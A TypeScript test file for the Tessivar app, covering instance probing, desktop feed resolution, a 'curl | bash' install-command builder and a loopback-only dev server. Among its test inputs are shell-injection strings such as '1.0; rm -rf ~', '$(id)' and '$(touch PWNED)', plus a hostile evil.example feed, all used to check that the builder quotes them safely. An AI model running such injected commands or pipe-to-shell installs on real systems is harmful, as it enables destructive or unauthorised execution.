import { execFileSync } from 'node:child_process';
import { mkdtempSync, rmSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { buildSync } from 'esbuild';
import { afterAll, afterEach, beforeAll, describe, expect, it, vi } from 'vitest';
import { wholeMessage } from './support/messages';
import {
  DEFAULT_RELEASE_FEED,
  buildMacInstallCommand,
  isTessivarMeta,
  probeInstance,
  resolveDesktopFeedUrl,
  shellWord,
} from '../app/instance';
import type { ProbeFetchInit } from '../app/instance';
import { startDevInstance } from '../dev/instance/server';
import { startBodyServer, type BodyKind, type BodyServer } from './support/body-server';
import type { DevInstance, DevInstanceMode } from '../dev/instance/server';

describe('isTessivarMeta', () => {
  // Only a record whose product is exactly the lower-case string passes. Case, surrounding space,
  // and an array around the string or around the whole record each make it fail, and extra fields
  // do no harm.
  it.each([
    [{ product: 'tessivar' }, true],
    [{ product: 'tessivar', desktop_version: '1.0.0' }, true],
    [{ product: 'Tessivar' }, false],
    [{ product: ' tessivar' }, false],
    [{ product: ['tessivar'] }, false],
    [{}, false],
    [[], false],
    [[{ product: 'tessivar' }], false],
    [null, false],
    ['tessivar', false],
    [1, false],
    [undefined, false],
  ])('%j → %s', (value, expected) => {
    expect(isTessivarMeta(value)).toBe(expected);
  });
});

describe('probeInstance against the development instance', () => {
  let instance: DevInstance;

  beforeAll(async () => {
    instance = await startDevInstance({ desktopVersion: '1.4.0', downloadUrl: 'https://updates.example.com/desktop' });
  });
  afterAll(async () => {
    await instance.close();
  });

  // The two failures mean different things: an answer that could be read as JSON but does not
  // prove the product gives not_tessivar, while an error status or an unreadable body gives
  // unreachable. A redirect is followed, and the final answer decides.
  it.each<[DevInstanceMode, string]>([
    ['ok', 'ok'],
    ['redirect', 'ok'],
    ['other_product', 'not_tessivar'],
    ['wrong_case', 'not_tessivar'],
    ['no_product', 'not_tessivar'],
    ['array', 'not_tessivar'],
    ['html', 'unreachable'],
    ['not_found', 'unreachable'],
    ['error', 'unreachable'],
  ])('mode %s → %s', async (mode, expected) => {
    instance.setMode(mode);
    await expect(probeInstance(instance.url, { fetch })).resolves.toBe(expected);
  });

  // The limit is cut to 300 ms so that these cases, which run on real timers, do not wait for the
  // default of 8000 ms.
  it.each<DevInstanceMode>(['silent', 'stalled_body'])('mode %s → unreachable once the time limit passes', async (mode) => {
    instance.setMode(mode);
    await expect(probeInstance(instance.url, { fetch, timeoutMs: 300 })).resolves.toBe('unreachable');
  });

  it('answers the meta with the desktop fields it was given', async () => {
    instance.setMode('ok');
    const response = await fetch(`${instance.url}/api/v1/meta`);
    await expect(response.json()).resolves.toEqual({
      product: 'tessivar',
      desktop_version: '1.4.0',
      desktop_download_url: 'https://updates.example.com/desktop',
    });
  });

  it('looks for the meta under the path prefix of the address', async () => {
    instance.setMode('ok');
    // The instance would answer ok at its root, so unreachable here shows that the prefix was kept
    // in the request and not dropped.
    await expect(probeInstance(`${instance.url}/team`, { fetch })).resolves.toBe('unreachable');
  });

  it('gives unreachable when nothing listens', async () => {
    // Starting an instance and closing it again yields a well-formed address whose port has just
    // been given up.
    const gone = await startDevInstance();
    await gone.close();
    await expect(probeInstance(gone.url, { fetch })).resolves.toBe('unreachable');
  });

  it('runs several probes at once, each with its own outcome', async () => {
    // A second instance is needed because the mode belongs to the whole instance, and the two
    // probes must meet different behaviour at the same time.
    const silent = await startDevInstance({ mode: 'silent' });
    try {
      instance.setMode('ok');
      // Results come back in the order of the calls, not of completion, so the slow probe stays
      // first. Its timeout must not abort the other one.
      const results = await Promise.all([
        probeInstance(silent.url, { fetch, timeoutMs: 300 }),
        probeInstance(instance.url, { fetch }),
      ]);
      expect(results).toEqual(['unreachable', 'ok']);
    } finally {
      await silent.close();
    }
  });
});

describe('probeInstance against a server whose answer is too big', () => {
  let server: BodyServer;
  beforeAll(async () => {
    server = await startBodyServer();
  });
  afterAll(async () => {
    await server.close();
  });

  const fields = { product: 'tessivar' };
  it.each<[string, BodyKind, string]>([
    ['a proving body of exactly 1 MiB', { kind: 'json', bytes: 1_048_576, fields }, 'ok'],
    ['a proving body of 1 MiB and one byte', { kind: 'json', bytes: 1_048_577, fields }, 'unreachable'],
    ['10 MiB with its length declared', { kind: 'declared', bytes: 10 * 1_048_576 }, 'unreachable'],
    ['10 MiB in chunks', { kind: 'chunked', bytes: 10 * 1_048_576 }, 'unreachable'],
    ['a body that never ends', { kind: 'endless' }, 'unreachable'],
  ])('%s', async (_name, body, expected) => {
    server.answer(body);
    await expect(probeInstance(server.url, { fetch })).resolves.toBe(expected);
    // The rest is not read: the connection is let go, well before 10 MiB went out.
    await server.closed();
    expect(server.sent()).toBeLessThan(8 * 1_048_576);
  });
});

describe('probeInstance request and timer', () => {
  afterEach(() => {
    // Fake timers are global to this test file, and left in place they would stall later tests
    // that wait on real time.
    vi.useRealTimers();
  });

  // Builds a substitute fetch that notes each address and init before it asks for the answer, so a
  // call is recorded even when the answer throws. The init is handed on, which lets a test hold on
  // to the abort signal.
  function recordingFetch(answer: (init: ProbeFetchInit) => Promise<Response>) {
    const calls: { url: string; init: ProbeFetchInit }[] = [];
    const fetchFn = (url: string, init: ProbeFetchInit): Promise<Response> => {
      calls.push({ url, init });
      return answer(init);
    };
    return { calls, fetchFn };
  }

  it('asks for the meta endpoint with Accept: application/json and clears its timer', async () => {
    // Has to come before the probe starts, or its timer would be a real one and the count at the
    // end would prove nothing.
    vi.useFakeTimers();
    const { calls, fetchFn } = recordingFetch(async () => Response.json({ product: 'tessivar' }));
    await expect(probeInstance('https://tessivar.example.com/team', { fetch: fetchFn })).resolves.toBe('ok');
    expect(calls).toHaveLength(1);
    expect(calls[0]?.url).toBe('https://tessivar.example.com/team/api/v1/meta');
    expect(calls[0]?.init.method).toBe('GET');
    expect(calls[0]?.init.headers).toEqual({ Accept: 'application/json' });
    expect(calls[0]?.init.signal).toBeInstanceOf(AbortSignal);
    // A timer left over after a quick answer would still be pending here, because fake time has
    // not moved.
    expect(vi.getTimerCount()).toBe(0);
  });

  // Both the status and the body have to be right: a 201 with the proving body is ok, yet the same
  // body with a 503 or an unfollowed 301 is not. A JSON string parses but is no record, hence
  // not_tessivar. The answers are functions so that each Response is created when the fetch is
  // called and its body is still unread.
  it.each<{ name: string; answer: () => Promise<Response>; expected: string }>([
    { name: 'a 201 with a proving body', answer: async () => Response.json({ product: 'tessivar' }, { status: 201 }), expected: 'ok' },
    { name: 'a 200 with a JSON string body', answer: async () => Response.json('tessivar'), expected: 'not_tessivar' },
    { name: 'a rejected fetch', answer: () => Promise.reject(new TypeError('fetch failed')), expected: 'unreachable' },
    { name: 'a fetch that throws at once', answer: () => { throw new Error('boom'); }, expected: 'unreachable' },
    { name: 'a 204 without a body', answer: async () => new Response(null, { status: 204 }), expected: 'unreachable' },
    { name: 'a 301 that was not followed', answer: async () => new Response('{"product":"tessivar"}', { status: 301 }), expected: 'unreachable' },
    { name: 'a 503 with a proving body', answer: async () => Response.json({ product: 'tessivar' }, { status: 503 }), expected: 'unreachable' },
    { name: 'a body that is not JSON', answer: async () => new Response('{"product":"tessivar"'), expected: 'unreachable' },
    { name: 'a body that fails while read', answer: async () => new Response(new ReadableStream({ pull(c) { c.error(new Error('reset')); } })), expected: 'unreachable' },
  ])('gives $expected for $name and clears its timer', async ({ answer, expected }) => {
    vi.useFakeTimers();
    // The wrapper is not async, so an answer that throws does so straight into the probe instead
    // of giving a rejected promise. Both forms have to end as unreachable.
    const { fetchFn } = recordingFetch(answer);
    await expect(probeInstance('https://tessivar.example.com', { fetch: fetchFn })).resolves.toBe(expected);
    expect(vi.getTimerCount()).toBe(0);
  });

  it('aborts after 8000 ms by default, even when the fetch ignores the signal', async () => {
    vi.useFakeTimers();
    let signal: AbortSignal | undefined;
    const { fetchFn } = recordingFetch((init) => {
      signal = init.signal;
      // This promise never settles and pays no heed to the signal, so only the probe's own time
      // limit can finish the wait.
      return new Promise<Response>(() => undefined);
    });
    // Filled in by the then below, which lets the test see whether the probe has finished without
    // awaiting it. Awaiting before the clock is moved would hang.
    let settled: string | undefined;
    const probe = probeInstance('https://tessivar.example.com', { fetch: fetchFn }).then((r) => (settled = r));
    // One millisecond short of the limit nothing may have happened; the single step after it
    // reaches 8000 exactly. The async form also lets pending promise callbacks run between timers.
    await vi.advanceTimersByTimeAsync(7_999);
    expect(settled).toBeUndefined();
    expect(signal?.aborted).toBe(false);
    await vi.advanceTimersByTimeAsync(1);
    await probe;
    expect(settled).toBe('unreachable');
    expect(signal?.aborted).toBe(true);
    expect(vi.getTimerCount()).toBe(0);
  });

  it('aborts while the body is being read', async () => {
    vi.useFakeTimers();
    let signal: AbortSignal | undefined;
    // Headers arrive, the body never ends, and this fetch does not stop the body on abort.
    const { fetchFn } = recordingFetch(async (init) => {
      signal = init.signal;
      return new Response(new ReadableStream({ start(c) { c.enqueue(new TextEncoder().encode('{"product":')); } }), { status: 200 });
    });
    let settled: string | undefined;
    const probe = probeInstance('https://tessivar.example.com', { fetch: fetchFn, timeoutMs: 500 }).then((r) => (settled = r));
    // The headers are there from the start, so a limit that covered only the fetch call would
    // already have been cleared. That the probe ends at 500 ms shows the same timer also covers
    // reading the body.
    await vi.advanceTimersByTimeAsync(499);
    expect(settled).toBeUndefined();
    await vi.advanceTimersByTimeAsync(1);
    await probe;
    expect(settled).toBe('unreachable');
    expect(signal?.aborted).toBe(true);
    expect(vi.getTimerCount()).toBe(0);
  });

  it('does not keep the process alive while it waits', () => {
    // A child that starts a probe that never gets an answer, and has nothing else to do, must
    // exit long before the probe's time limit.
    const dir = mkdtempSync(join(tmpdir(), 'probe-unref-'));
    try {
      const bundle = join(dir, 'instance.cjs');
      // The child is a plain Node process that loads the module with require, so the TypeScript
      // source is first bundled into a single CommonJS file.
      buildSync({ entryPoints: [join(__dirname, '../app/instance.ts')], bundle: true, platform: 'node', format: 'cjs', outfile: bundle, logLevel: 'silent' });
      // JSON.stringify turns the path into a valid string literal, also when it holds backslashes.
      // The probe's limit is ten minutes and its fetch never settles, so a timer that held the
      // process open would keep the child running far beyond the 15 seconds allowed below.
      const script = `require(${JSON.stringify(bundle)}).probeInstance('https://tessivar.example.com', { fetch: () => new Promise(() => {}), timeoutMs: 600000 }).then((r) => console.log(r));`;
      // Throws when the child is killed at the timeout or exits with an error, so reaching the
      // next line already means that it ended by itself.
      const out = execFileSync(process.execPath, ['-e', script], { timeout: 15_000 }).toString();
      // The script prints the outcome if the probe settles. Checking the output therefore tells a
      // process that simply ran out of work from one whose probe gave an early answer.
      expect(out).toBe('');
    } finally {
      rmSync(dir, { recursive: true, force: true });
    }
  });
});

describe('resolveDesktopFeedUrl', () => {
  // Columns are the download address from the meta, the override, and the feed. An override with
  // something left after trimming and removing end slashes wins, then the download address, then
  // the default. Only an https github.com address of the form owner/repo/releases, with or without
  // /latest, is rewritten to its latest/download path. The host is compared without regard to case
  // but kept as written. A query, a tag, a missing repo, plain http or a lookalike host leaves the
  // address as it is.
  it.each<[string | undefined, string | undefined, string]>([
    [undefined, undefined, DEFAULT_RELEASE_FEED],
    ['', '', DEFAULT_RELEASE_FEED],
    ['  ', '  \t', DEFAULT_RELEASE_FEED],
    ['https://updates.example.com/desktop', '   ', 'https://updates.example.com/desktop'],
    ['https://updates.example.com/desktop', ' https://mirror.example.com/feed/ ', 'https://mirror.example.com/feed'],
    ['https://updates.example.com/desktop///', undefined, 'https://updates.example.com/desktop'],
    ['https://github.com/acme/desk/releases', undefined, 'https://github.com/acme/desk/releases/latest/download'],
    ['https://github.com/acme/desk/releases/', undefined, 'https://github.com/acme/desk/releases/latest/download'],
    ['HTTPS://GitHub.com/Acme/Desk/Releases', undefined, 'HTTPS://GitHub.com/Acme/Desk/Releases/latest/download'],
    ['https://github.com/acme/desk/releases/latest', undefined, 'https://github.com/acme/desk/releases/latest/download'],
    ['https://github.com/acme/desk/releases/latest/', undefined, 'https://github.com/acme/desk/releases/latest/download'],
    ['https://github.com/acme/desk/releases?tab=1', undefined, 'https://github.com/acme/desk/releases?tab=1'],
    ['https://github.com/acme/desk/releases/tag/v1.2.0', undefined, 'https://github.com/acme/desk/releases/tag/v1.2.0'],
    ['https://github.com/acme/desk/releases/download/v1.2.0', undefined, 'https://github.com/acme/desk/releases/download/v1.2.0'],
    ['https://github.com/acme/releases', undefined, 'https://github.com/acme/releases'],
    ['http://github.com/acme/desk/releases', undefined, 'http://github.com/acme/desk/releases'],
    ['https://github.com.example/acme/desk/releases', undefined, 'https://github.com.example/acme/desk/releases'],
    // only slashes would give an empty feed; fall through instead
    [' https://updates.example.com/desktop', '///', 'https://updates.example.com/desktop'],
    ['/', undefined, DEFAULT_RELEASE_FEED],
  ])('download %j, override %j → %s', (download, override, expected) => {
    expect(resolveDesktopFeedUrl(download, override)).toBe(expected);
  });

  it('ignores values that are not strings (they come from the instance meta)', () => {
    // The casts get past the declared string types, because data from a server can hold other
    // types at run time, and trimming a number would throw.
    expect(resolveDesktopFeedUrl(42 as unknown as string)).toBe(DEFAULT_RELEASE_FEED);
    expect(resolveDesktopFeedUrl({} as unknown as string, null as unknown as string)).toBe(DEFAULT_RELEASE_FEED);
  });
});

describe('buildMacInstallCommand', () => {
  const defaultScript = `${DEFAULT_RELEASE_FEED}/install-desktop.sh`;

  // The feed is normalised before it is compared with the default, so the padded default with an
  // end slash needs no --feed. Any other feed is passed on, since the piped script would otherwise
  // not know where it came from. With neither option the command ends at bash; with one, -s --
  // makes bash read the script from the pipe and take the rest as its arguments.
  it.each<[string | undefined, string | undefined, string]>([
    [undefined, '1.4.0', `curl -fsSL ${defaultScript} | bash -s -- --version 1.4.0`],
    [undefined, undefined, `curl -fsSL ${defaultScript} | bash`],
    [undefined, '   ', `curl -fsSL ${defaultScript} | bash`],
    [` ${DEFAULT_RELEASE_FEED}/ `, ' 2.0.0-beta.1 ', `curl -fsSL ${defaultScript} | bash -s -- --version 2.0.0-beta.1`],
    [
      'https://updates.example.com/desktop/',
      '1.4.0',
      'curl -fsSL https://updates.example.com/desktop/install-desktop.sh | bash -s -- --feed https://updates.example.com/desktop --version 1.4.0',
    ],
    [
      'https://updates.example.com:8443/desktop',
      undefined,
      'curl -fsSL https://updates.example.com:8443/desktop/install-desktop.sh | bash -s -- --feed https://updates.example.com:8443/desktop',
    ],
    [
      'https://github.com/acme/desk/releases',
      '1.0.0+build.7',
      'curl -fsSL https://github.com/acme/desk/releases/latest/download/install-desktop.sh | bash -s -- --feed https://github.com/acme/desk/releases/latest/download --version 1.0.0+build.7',
    ],
  ])('feed %j, version %j → %s', (feed, version, expected) => {
    expect(buildMacInstallCommand(feed, version)).toBe(expected);
  });

  // Text with special characters is put in single quotes, where the shell expands nothing, so
  // $(id) stays plain text. A single quote inside closes the quoting, adds an escaped quote and
  // opens it again: x'y becomes 'x'\''y'. The feed occurs twice, inside the script address and
  // after --feed, and both places must be quoted.
  it.each<[string | undefined, string | undefined, string]>([
    [undefined, '1.0; rm -rf ~', `curl -fsSL ${defaultScript} | bash -s -- --version '1.0; rm -rf ~'`],
    [undefined, '$(id)', `curl -fsSL ${defaultScript} | bash -s -- --version '$(id)'`],
    [undefined, '`id`', `curl -fsSL ${defaultScript} | bash -s -- --version '\`id\`'`],
    [undefined, "1.0' && id && echo '", `curl -fsSL ${defaultScript} | bash -s -- --version '1.0'\\'' && id && echo '\\'''`],
    [
      "https://evil.example/x'$(id)",
      '1.0.0',
      "curl -fsSL 'https://evil.example/x'\\''$(id)/install-desktop.sh' | bash -s -- --feed 'https://evil.example/x'\\''$(id)' --version 1.0.0",
    ],
    [
      'https://updates.example.com/feed?channel=beta&os=mac',
      undefined,
      "curl -fsSL 'https://updates.example.com/feed?channel=beta&os=mac/install-desktop.sh' | bash -s -- --feed 'https://updates.example.com/feed?channel=beta&os=mac'",
    ],
  ])('quotes the hostile feed %j / version %j', (feed, version, expected) => {
    expect(buildMacInstallCommand(feed, version)).toBe(expected);
  });

  // Covers separators, substitutions, globs, tilde, history marks, line breaks and both kinds of
  // quotes. A value that escaped its word could run a command here, which is why the sample
  // commands do no more than touch a file.
  it.each([
    ['1.0; rm -rf ~'],
    ['$(touch PWNED)'],
    ['`touch PWNED`'],
    ["x'; touch PWNED; echo '"],
    ['a\nb | touch PWNED'],
    ['*'],
    ['!!'],
    ['~root'],
    ['=ls'],
    ['a b\tc'],
    ['$HOME ${PATH}'],
    ['"quoted" \\ back'],
  ])('shellWord(%j) reads back as exactly one word with the same text', (value) => {
    // Ask a real shell how it splits the word: printf prints each argument on its own line.
    const out = execFileSync('sh', ['-c', `printf '%s\\0' ${shellWord(value)}`], { cwd: '/tmp' }).toString();
    // The printf format is repeated for each argument and ends each with a NUL. One value followed
    // by one NUL means one word; a value split in two would bring a second NUL. The line break
    // inside one of the values cannot be mistaken for a separator this way.
    expect(out).toBe(`${value}\0`);
  });
});

describe('development instance', () => {
  let instance: DevInstance;

  beforeAll(async () => {
    instance = await startDevInstance();
  });
  afterAll(async () => {
    await instance.close();
  });

  // The content type can be changed because the control endpoints judge it too, and the body is
  // sent as raw text so that broken JSON can be posted.
  const post = (path: string, body: string, type = 'application/json'): Promise<Response> =>
    fetch(`${instance.url}${path}`, { method: 'POST', headers: { 'Content-Type': type }, body });

  it('listens on loopback and gives an address without a trailing "/"', () => {
    // Anchored at both ends, since paths are appended directly to this address and an end slash
    // would double the one they start with.
    expect(instance.url).toMatch(/^http:\/\/127\.0\.0\.1:\d+$/);
  });

  it('refuses a host that is not loopback', async () => {
    await expect(startDevInstance({ host: '0.0.0.0' })).rejects.toThrow(wholeMessage('dev instance: host 0.0.0.0 is not a loopback host'));
  });

  it('switches modes through its control endpoint', async () => {
    // Begins from another mode than the one requested, so that the switch is visible.
    instance.setMode('ok');
    const switched = await post('/__dev/mode', '{"mode":"html"}');
    expect(switched.status).toBe(200);
    await expect(switched.json()).resolves.toEqual({ mode: 'html' });
    // The endpoint and the property have to show the same state, and the probe after it confirms
    // that the meta really is answered in the new mode.
    expect(instance.mode).toBe('html');
    await expect(probeInstance(instance.url, { fetch })).resolves.toBe('unreachable');
    const current = await fetch(`${instance.url}/__dev/mode`);
    await expect(current.json()).resolves.toMatchObject({ mode: 'html' });
  });

  // The status names the reason: 400 for content that is no valid mode, 415 for a content type
  // other than JSON, 413 for a body that is too large. The oversized body carries a valid mode, so
  // its size is the only ground for refusing it.
  it.each([
    ['an unknown mode', '{"mode":"sideways"}', 'application/json', 400],
    ['a mode that is not a string', '{"mode":1}', 'application/json', 400],
    ['a body that is not JSON', '{"mode":', 'application/json', 400],
    ['a body that is not a record', '["ok"]', 'application/json', 400],
    ['a form post', 'mode=ok', 'application/x-www-form-urlencoded', 415],
    ['a body over the limit', JSON.stringify({ mode: 'ok', pad: 'x'.repeat(70_000) }), 'application/json', 413],
  ])('refuses %s and keeps its mode', async (_name, body, type, status) => {
    // Differs from the ok that several of the bodies ask for, so a request that was wrongly
    // applied would show up in the last check.
    instance.setMode('not_found');
    const response = await post('/__dev/mode', body, type);
    expect(response.status).toBe(status);
    expect(instance.mode).toBe('not_found');
  });

  it('refuses control requests named for another host', async () => {
    const { request } = await import('node:http');
    const status = await new Promise<number | undefined>((done, fail) => {
      // The connection still goes to loopback; only the Host header names another machine. The
      // JSON type and the mode are valid, so the header is what causes the 403.
      const req = request(`${instance.url}/__dev/mode`, { method: 'POST', headers: { Host: 'evil.example', 'Content-Type': 'application/json' } }, (res) => {
        // The body is of no interest, but it has to be read off for the response to finish.
        res.resume();
        done(res.statusCode);
      });
      req.on('error', fail);
      req.end('{"mode":"ok"}');
    });
    expect(status).toBe(403);
  });

  it('changes the desktop fields of the meta', async () => {
    instance.setMode('ok');
    const set = await post('/__dev/meta', '{"desktop_version":"2.0.0","desktop_download_url":null}');
    expect(set.status).toBe(200);
    // Setting a field to null removes it from the meta altogether, so the reply holds no
    // desktop_download_url. A version that is a number is refused in the next line.
    await expect((await fetch(`${instance.url}/api/v1/meta`)).json()).resolves.toEqual({ product: 'tessivar', desktop_version: '2.0.0' });
    expect((await post('/__dev/meta', '{"desktop_version":2}')).status).toBe(400);
  });

  // A fragment is not sent to the server, so /#/login arrives there as a request for /. The other
  // two show that unknown paths get the same page, which leaves the routing to the client.
  it.each(['/', '/#/login', '/team/', '/topics/42?x=1'])('serves the web client page at %s', async (path) => {
    instance.setMode('silent'); // the page does not depend on the meta's mode
    const response = await fetch(`${instance.url}${path}`);
    expect(response.status).toBe(200);
    expect(response.headers.get('content-type')).toMatch(/^text\/html/);
    const html = await response.text();
    expect(html).toContain('id="route"');
    expect(html).toContain('tessivarDesktop');
  });

  it('answers other API paths with 404 JSON', async () => {
    // Paths under /api must not fall back to the web client page, or a caller expecting JSON would
    // receive HTML with status 200.
    const response = await fetch(`${instance.url}/api/v2/unknown`);
    expect(response.status).toBe(404);
    await expect(response.json()).resolves.toEqual({ error: 'not_found' });
  });

  it('says which directory lacks the page when it is missing', async () => {
    // The missing directory does not stop the instance from starting; it shows only when the page
    // is requested, as a 500 whose text names the directory.
    const bare = await startDevInstance({ webClientDir: join(tmpdir(), 'no-such-web-client') });
    try {
      const response = await fetch(`${bare.url}/`);
      expect(response.status).toBe(500);
      await expect(response.text()).resolves.toContain('no-such-web-client');
    } finally {
      await bare.close();
    }
  });

  it('closes while a silent request is still hanging', async () => {
    const { Agent, request } = await import('node:http');
    const silent = await startDevInstance({ mode: 'silent' });
    // One kept-alive connection: the first request proves the server holds it, the second hangs.
    const agent = new Agent({ keepAlive: true, maxSockets: 1 });
    // Resolves on both outcomes and never rejects, so a request can be left pending without
    // causing an unhandled rejection when its connection is cut.
    const get = (path: string): Promise<string> =>
      new Promise((done) => {
        const req = request(`${silent.url}${path}`, { agent }, (res) => {
          // Without reading the body the end event would not come, and the single connection would
          // not be free for the next request.
          res.resume();
          res.on('end', () => done(`answered ${res.statusCode}`));
        });
        req.on('error', () => done('ended'));
        req.end();
      });
    try {
      await expect(get('/__dev/mode')).resolves.toBe('answered 200');
      // Not awaited, because in silent mode the answer does not come; the promise settles only
      // when the connection ends.
      const hanging = get('/api/v1/meta');
      // Waits until the server has counted the request, since closing earlier would not test a
      // hanging one. Server and client share this process, so each round has to yield to the event
      // loop for the request to arrive.
      while (silent.metaRequests === 0) await new Promise((r) => setImmediate(r));
      // Has to finish although a request is open, so it cannot simply wait for running requests to
      // complete. The client then sees its connection end, which the next line expects.
      await silent.close();
      await expect(hanging).resolves.toBe('ended');
    } finally {
      // Releases the agent's kept-alive socket also when an expectation above has failed.
      agent.destroy();
    }
  });
});

describe("the development instance's files for the desktop-app card", () => {
  let instance: Awaited<ReturnType<typeof startDevInstance>>;
  beforeAll(async () => {
    instance = await startDevInstance();
  });
  afterAll(async () => {
    await instance.close();
  });

  it.each([
    ['/files/tessivar-notes.txt', 200, 'text/plain; charset=utf-8', 'attachment; filename="tessivar-notes.txt"'],
    ['/files/mascot.svg', 200, 'image/svg+xml', null],
  ])('%s answers %i as %s', async (path, status, type, disposition) => {
    const response = await fetch(`${instance.url}${path}`);
    expect(response.status).toBe(status);
    expect(response.headers.get('content-type')).toBe(type);
    expect(response.headers.get('content-disposition')).toBe(disposition);
    expect((await response.text()).length).toBeGreaterThan(0);
  });

  it.each(['/files/../index.html', '/files/', '/files/constructor', '/files/tessivar-notes.txt/x'])('%s is no file of its own', async (path) => {
    const response = await fetch(`${instance.url}${path}`);
    expect(response.headers.get('content-disposition')).toBeNull();
    expect(response.headers.get('content-type')).toBe('text/html; charset=utf-8');
  });

  it('refuses a POST to a file', async () => {
    const response = await fetch(`${instance.url}/files/tessivar-notes.txt`, { method: 'POST' });
    expect(response.status).toBe(405);
  });

  it('the web client offers the link, image, misspelled field and download', async () => {
    const html = await (await fetch(`${instance.url}/`)).text();
    expect(html).toContain('href="/files/tessivar-notes.txt"');
    expect(html).toContain('src="/files/mascot.svg"');
    expect(html).toMatch(/<textarea id="da-field" spellcheck="true">[^<]*teh[^<]*<\/textarea>/);
    expect(html).toContain('id="da-link" href="https://');
  });
});
